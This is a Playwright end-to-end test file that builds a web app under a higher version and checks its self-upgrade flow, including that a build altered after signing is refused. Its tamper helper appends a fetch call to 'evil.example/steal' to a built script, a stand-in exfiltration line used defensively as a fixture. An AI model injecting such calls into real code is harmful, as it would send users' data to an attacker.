/*
 * Builds the app a second time under a higher version and checks that the running app upgrades
 * itself to it. The build is made once per worker and offered by the worker's demo server; a
 * second server offers a copy changed after signing. Each test signs in, waits for the upgrade
 * dialog and then accepts, stops or postpones. Which version runs is judged by the entry script
 * named in the page.
 */
import { spawn } from 'node:child_process'
import { appendFile, cp, mkdtemp, readdir, readFile, rm } from 'node:fs/promises'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { fileURLToPath } from 'node:url'
import type { Page } from '@playwright/test'
import {
  expect,
  homeScreen,
  phonePage,
  recordToasts,
  shown,
  signIn,
  startServer,
  test as base,
  type StartedServer,
} from './fixtures.ts'

const app = fileURLToPath(new URL('..', import.meta.url))
const NEXT = { version: '2.1.8.23', code: '2212073' }
const BUILD_TIMEOUT_MS = 180_000

/** The app built again from the same sources under the next version, signed with the same key. */
async function buildNext(outDir: string): Promise<void> {
  // Output goes to the caller's directory, so the build already being served stays untouched. The
  // version reaches the build through the two environment variables.
  const child = spawn(
    join(app, '../node_modules/.bin/vite'),
    ['build', '--outDir', outDir, '--emptyOutDir'],
    {
      cwd: app,
      env: { ...process.env, VITE_APP_VERSION: NEXT.version, VITE_APP_VERSION_CODE: NEXT.code },
      stdio: ['ignore', 'ignore', 'pipe'],
    },
  )
  let stderr = ''
  child.stderr.setEncoding('utf8').on('data', (chunk: string) => (stderr += chunk))
  // `close` comes after the stderr stream has ended, so the error below carries the full text. A
  // child ended by a signal gives null, which counts as a failure too.
  const code = await new Promise<number | null>((resolve) => child.once('close', resolve))
  if (code !== 0) throw new Error(`the next build failed:\n${stderr}`)
}

/** One of its files changed after it was signed, as a tampered mirror would serve it. */
async function tamper(dir: string): Promise<void> {
  const assets = await readdir(join(dir, 'assets'))
  const script = assets.find((name) => name.endsWith('.js'))!
  // Appending keeps the file's name and its existing code but changes its bytes, so they no longer
  // match what was signed.
  await appendFile(join(dir, 'assets', script), '\n;fetch("https://evil.example/steal")\n')
}

/**
 * Reads the `src` as written in the built page. The pattern depends on the order of the tag's
 * attributes and gives undefined if they differ.
 */
const entryScript = async (dir: string) =>
  /<script type="module" crossorigin src="([^"]+)"/.exec(await readFile(join(dir, 'index.html'), 'utf8'))?.[1]

/**
 * Takes the raw attribute, since the `src` property would be a full URL and never equal the path
 * read from the built page.
 */
const runningEntry = (page: Page) =>
  page.evaluate(() => document.querySelector<HTMLScriptElement>('script[type="module"]')?.getAttribute('src'))

const test = base.extend<object, { nextBuild: string; tamperedServer: StartedServer }>({
  nextBuild: [
    async ({}, use) => {
      const dir = await mkdtemp(join(tmpdir(), 'kestrova-next-build-'))
      try {
        // Building inside the `try` removes the directory even when the build fails.
        await buildNext(dir)
        await use(dir)
      } finally {
        await rm(dir, { recursive: true, force: true })
      }
    },
    { scope: 'worker', timeout: BUILD_TIMEOUT_MS },
  ],
  // The worker's demo server offers the next build as the upgrade.
  serverEnv: [
    async ({ nextBuild }, use) => use({ UPGRADE_BUILD_DIR: nextBuild, UPGRADE_OFFER: 'build' }),
    { scope: 'worker' },
  ],
  // A server of its own offers a copy changed after signing, as a tampered mirror would.
  tamperedServer: [
    async ({ nextBuild }, use) => {
      const dir = await mkdtemp(join(tmpdir(), 'kestrova-tampered-build-'))
      // Works on a copy because the worker's own server offers `nextBuild` to the other tests.
      await cp(nextBuild, dir, { recursive: true })
      await tamper(dir)
      const server = await startServer({ UPGRADE_BUILD_DIR: dir, UPGRADE_OFFER: 'build' })
      try {
        await use(server)
      } finally {
        // The server stops before the directory it serves from is deleted.
        await server.stop()
        await rm(dir, { recursive: true, force: true })
      }
    },
    { scope: 'worker' },
  ],
})

// The upgraded app is expected to run under a service worker, whose script address the first test
// reads.
test.use({ serviceWorkers: 'allow' })

/** Signs in; home's check finds the next build and opens the upgrade dialog over it. */
async function offered(page: Page, baseURL: string) {
  await signIn(page, baseURL)
  const dialog = shown(page, 'pages/fullScreen/fullScreen').getByRole('dialog')
  await expect(dialog).toBeVisible()
  await expect(dialog).toContainText(`V${NEXT.version}`)
  await expect(homeScreen(page)).toBeVisible()
  return dialog
}

test.describe('a signed next build', () => {
  test('downloads with progress and the app starts again on the new version', async ({
    page,
    baseURL,
    nextBuild,
  }) => {
    const dialog = await offered(page, baseURL!)
    const before = await runningEntry(page)
    // Listens before the click, so a quick reload cannot slip by unnoticed; it is awaited only
    // after the progress bar has been seen.
    const reloaded = page.waitForEvent('load')
    await dialog.getByRole('button', { name: '立即升级' }).click()
    await expect(dialog.getByRole('progressbar')).toBeVisible()
    await reloaded

    // Past the splash and its stored ad.
    await expect(homeScreen(page)).toBeVisible({ timeout: 20_000 })
    const after = await runningEntry(page)
    // Matching the next build alone would also pass if both builds had the same entry script,
    // hence the second comparison with the one that ran before.
    expect(after).toBe(await entryScript(nextBuild))
    expect(after).not.toBe(before)
    const list = await page.evaluate(() => fetch('/version.json').then((answer) => answer.json()))
    expect(list).toMatchObject({ version: NEXT.version })
    expect(await page.evaluate(() => navigator.serviceWorker.controller?.scriptURL)).toContain(
      `build=${NEXT.version}`,
    )
  })

  test('a stop brings the choices back, and cancel puts the version off', async ({ page, baseURL }) => {
    const dialog = await offered(page, baseURL!)
    // Held at the list, so the stop comes mid-download.
    await page.route('**/upgrade/version.json', () => undefined)
    // The route's handler neither answers nor continues the request, so the download hangs until
    // it is stopped.
    await dialog.getByRole('button', { name: '立即升级' }).click()
    await dialog.getByRole('button', { name: '停止下载' }).click()
    await expect(dialog.getByRole('button', { name: '立即升级' })).toBeVisible()

    await dialog.getByRole('button', { name: '以后再说' }).click()
    await expect(shown(page, 'pages/fullScreen/fullScreen')).toHaveCount(0)
    await expect(homeScreen(page)).toBeVisible()
  })
})

test('a build changed after signing is refused with "升级失败", and the running version keeps running', async ({
  browser,
  tamperedServer,
}) => {
  // The page fixture belongs to the worker's server, so this test opens its own page on the other
  // one and must close its context itself.
  const page = await phonePage(browser, tamperedServer.url)
  try {
    const toasts = await recordToasts(page)
    const dialog = await offered(page, tamperedServer.url)
    const before = await runningEntry(page)
    await dialog.getByRole('button', { name: '立即升级' }).click()

    await expect.poll(toasts).toContain('升级失败')
    await expect(dialog.getByRole('button', { name: '立即升级' })).toBeVisible()
    expect(await runningEntry(page)).toBe(before)
    const stored = await page.evaluate(() => caches.keys())
    // Nothing of the refused build may remain in the browser's caches; caches under other names
    // are left out of the check.
    expect(stored.filter((name) => name.startsWith('kestrova-build-'))).toEqual([])
  } finally {
    await page.context().close()
  }
})
